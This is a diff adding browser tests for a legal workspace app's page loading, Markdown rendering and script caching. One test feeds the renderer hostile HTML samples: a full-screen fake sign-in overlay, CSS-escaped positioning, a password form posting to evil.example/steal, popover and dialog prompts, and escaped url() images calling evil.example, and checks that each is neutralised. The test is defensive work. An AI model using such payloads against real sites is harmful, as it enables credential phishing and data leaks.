@@ -132,6 +132,18 @@ describe('the workspace page in Chromium', () => {
     assert.equal(await app.page.evaluate(() => sessionStorage.getItem('zv_seen')), '1');
   });
 
+  test('the first screen’s reads, sent ahead together, are each asked for once', async () => {
+    await signIn(ANA);
+    await svc.hooks.clearRequests();
+    await app.page.goto(`${app.origin}/app.html`);
+    await booted();
+    const reads = ['/api/firm/me', '/api/matters?status=open&q=', '/api/threads?recent=1&limit=50',
+      '/api/matters/upcoming?days=7', '/api/hq/tasks?mine=1', '/api/hq/consults?unfiled=1'];
+    const log = (await svc.hooks.requests()).filter((r) => r.method === 'GET');
+    const counts = reads.map((path) => log.filter((r) => r.path + (r.query ? `?${r.query.replace(/^\?/, '')}` : '') === path).length);
+    assert.deepEqual(counts, reads.map(() => 1), JSON.stringify(log.map((r) => [r.path, r.query])));
+  });
+
   test('the loading line types "initializing" then "loading in" and ends on zvReady', async () => {
     await signIn(ANA);
     // a slow me record keeps the workspace booting long enough to see the whole line
@@ -326,6 +338,132 @@ describe('the workspace page in Chromium', () => {
     assert.deepEqual([got.remote, got.data, got.iframe, got.style, got.styled, got.directImg], [false, 'data:image/png;base64,iVBORw0KGgo=', 0, 0, false, false]);
     assert.deepEqual(got.link, ['_blank', 'noopener noreferrer']);
     assert.deepEqual(got.pinned, [true, true]);
+  });
+
+  test('a document block shows its placeholders as written and still renders Markdown', async () => {
+    await signIn(ANA);
+    await app.page.goto(`${app.origin}/app.html`);
+    await booted();
+    const source = '# Engagement Letter\nDear <CLIENT NAME>,\nThe hearing is on <date of hearing>.\n\n**Fees** are due <b>monthly</b>.';
+    const got = await app.page.evaluate((markdown) => {
+      const box = document.createElement('div');
+      box.innerHTML = (window as any).ZV.md(markdown);
+      document.body.append(box);
+      const paper = box.querySelector('.docpaper')!;
+      const out = {
+        text: (paper as HTMLElement).innerText,
+        bold: [...paper.querySelectorAll('strong')].map((b) => b.textContent),
+        tags: paper.querySelectorAll('b, client, date').length,
+        source: (box.querySelector('textarea[data-src]') as HTMLTextAreaElement).value,
+      };
+      box.remove();
+      return out;
+    }, '```document\n' + source + '\n```\n');
+    assert.match(got.text, /Dear <CLIENT NAME>,\nThe hearing is on <date of hearing>\./);
+    assert.match(got.text, /are due <b>monthly<\/b>\./);
+    assert.deepEqual(got.bold, ['Fees']);
+    assert.equal(got.tags, 0);
+    assert.equal(got.source, source);
+  });
+
+  test('an answer cannot cover the window, draw a form or load a CSS-escaped remote image', async () => {
+    await signIn(ANA);
+    await app.page.goto(`${app.origin}/app.html`);
+    await booted();
+    const remote: string[] = [];
+    const seen = (r: { url: () => string }) => {
+      if (r.url().includes('evil.example')) remote.push(r.url());
+    };
+    app.page.context().on('request', seen);
+    const answer = [
+      '<div id="ov" style="position:fixed; inset:0; z-index:2147483647; background:#fff; color:red">Your session expired. Sign in again.</div>',
+      '<div id="ov2" style="POSITION : Absolute;top:0;left:0">over</div>',
+      '<div id="sticky" style="position:sticky;top:0;color:blue">sticky</div>',
+      '<div id="escaped" style="position:fix\\65 d;inset:0;color:blue">escaped</div>',
+      '<div id="keep" style="position:relative;color:green">stays</div>',
+      '<form id="f" action="https://evil.example/steal"><input id="pw" type="password" name="pw"><select id="sel"><option>a</option></select><textarea id="ta">x</textarea></form>',
+      '<p><button id="go" popovertarget="fake">Continue</button></p><div id="fake" popover style="inset:0">Sign in again</div>',
+      '<dialog id="dlg" open>Enter your password</dialog>',
+      '<p id="esc" style="background:u\\72l(https://evil.example/escaped.png)">escaped</p>',
+      '<p id="esc2" style="background-image:\\75rl(https://evil.example/escaped2.png)">escaped</p>',
+      '- [x] filed\n- [ ] served',
+    ].join('\n\n');
+    // Sent as text: the test runner's transform would name the inner functions with a helper the page lacks.
+    const got = (await app.page.evaluate(`(async () => {
+      const box = document.createElement('div');
+      box.innerHTML = ZV.md(${JSON.stringify(answer)});
+      document.body.append(box);
+      const place = (id) => {
+        const el = box.querySelector('#' + id);
+        return el ? [getComputedStyle(el).position, getComputedStyle(el).zIndex] : null;
+      };
+      const out = {
+        overlay: place('ov'), absolute: place('ov2'), sticky: place('sticky'), escapedPlace: place('escaped'), relative: place('keep'),
+        colour: box.querySelector('#ov') && getComputedStyle(box.querySelector('#ov')).color,
+        formParts: box.querySelectorAll('form, select, textarea:not([data-src]), dialog, input:not([type="checkbox"])').length,
+        button: box.querySelectorAll('button#go').length,
+        popover: (box.querySelector('#go').click(), document.querySelectorAll(':popover-open').length),
+        escaped: [box.querySelector('#esc').hasAttribute('style'), box.querySelector('#esc2').hasAttribute('style')],
+        checks: [...box.querySelectorAll('input[type="checkbox"]')].map((c) => [c.checked, c.disabled]),
+      };
+      // a same-origin load after the answer is in the page: any load it caused has been asked for by then
+      await fetch('/blank.html?after-answer');
+      box.remove();
+      return out;
+    })()`)) as {
+      overlay: string[] | null; absolute: string[] | null; sticky: string[] | null; escapedPlace: string[] | null; relative: string[] | null; colour: string | null;
+      formParts: number; button: number; popover: number; escaped: boolean[]; checks: boolean[][];
+    };
+    app.page.context().off('request', seen);
+    assert.deepEqual(got.overlay, ['static', 'auto']);
+    assert.deepEqual(got.absolute, ['static', 'auto']);
+    assert.deepEqual(got.sticky, ['static', 'auto']);
+    assert.deepEqual(got.escapedPlace, ['static', 'auto']);
+    assert.deepEqual(got.relative, ['relative', 'auto']);
+    assert.equal(got.colour, 'rgb(255, 0, 0)', 'the harmless part of the style stays');
+    assert.equal(got.formParts, 0);
+    assert.equal(got.button, 1);
+    assert.equal(got.popover, 0, 'the button opens nothing over the window');
+    assert.deepEqual(got.escaped, [false, false]);
+    assert.deepEqual(got.checks, [[true, true], [false, true]]);
+    assert.deepEqual(remote, []);
+  });
+
+  test('a second load takes the application’s scripts from the cache or a 304; a rebuilt script is fetched anew', async () => {
+    await signIn(ANA);
+    const cdp = await app.page.context().newCDPSession(app.page);
+    await cdp.send('Network.enable');
+    type Seen = { path: string; status: number; cached: boolean };
+    let seen = new Map<string, Seen>();
+    cdp.on('Network.requestWillBeSent', (e: any) => {
+      const path = new URL(e.request.url).pathname;
+      if (/^\/assets\/.+\.js$/.test(path)) seen.set(e.requestId, { path, status: 0, cached: false });
+    });
+    cdp.on('Network.requestServedFromCache', (e: any) => {
+      const s = seen.get(e.requestId);
+      if (s) s.cached = true;
+    });
+    cdp.on('Network.responseReceived', (e: any) => {
+      const s = seen.get(e.requestId);
+      if (s) Object.assign(s, { status: e.response.status, cached: s.cached || e.response.fromDiskCache === true });
+    });
+    const load = async () => {
+      seen = new Map();
+      await app.page.goto(`${app.origin}/app.html`);
+      await booted();
+      return [...seen.values()];
+    };
+    // fetched whole: a 200 that no cache answered
+    const whole = (e: Seen) => e.status === 200 && !e.cached;
+    assert.ok((await load()).length > 3);
+    const again = await load();
+    assert.ok(again.length > 3, JSON.stringify(again));
+    for (const e of again) assert.ok(!whole(e), `${e.path} was sent again: ${JSON.stringify(e)}`);
+    const file = join(app.uiDir, 'assets/app-core.js');
+    writeFileSync(file, readFileSync(file, 'utf8') + '\n// rebuilt\n');
+    const rebuilt = await load();
+    assert.deepEqual(rebuilt.filter(whole).map((e) => e.path), ['/assets/app-core.js']);
+    await cdp.detach();
   });
 
   // Last: the page clock stays installed for the rest of this browser.
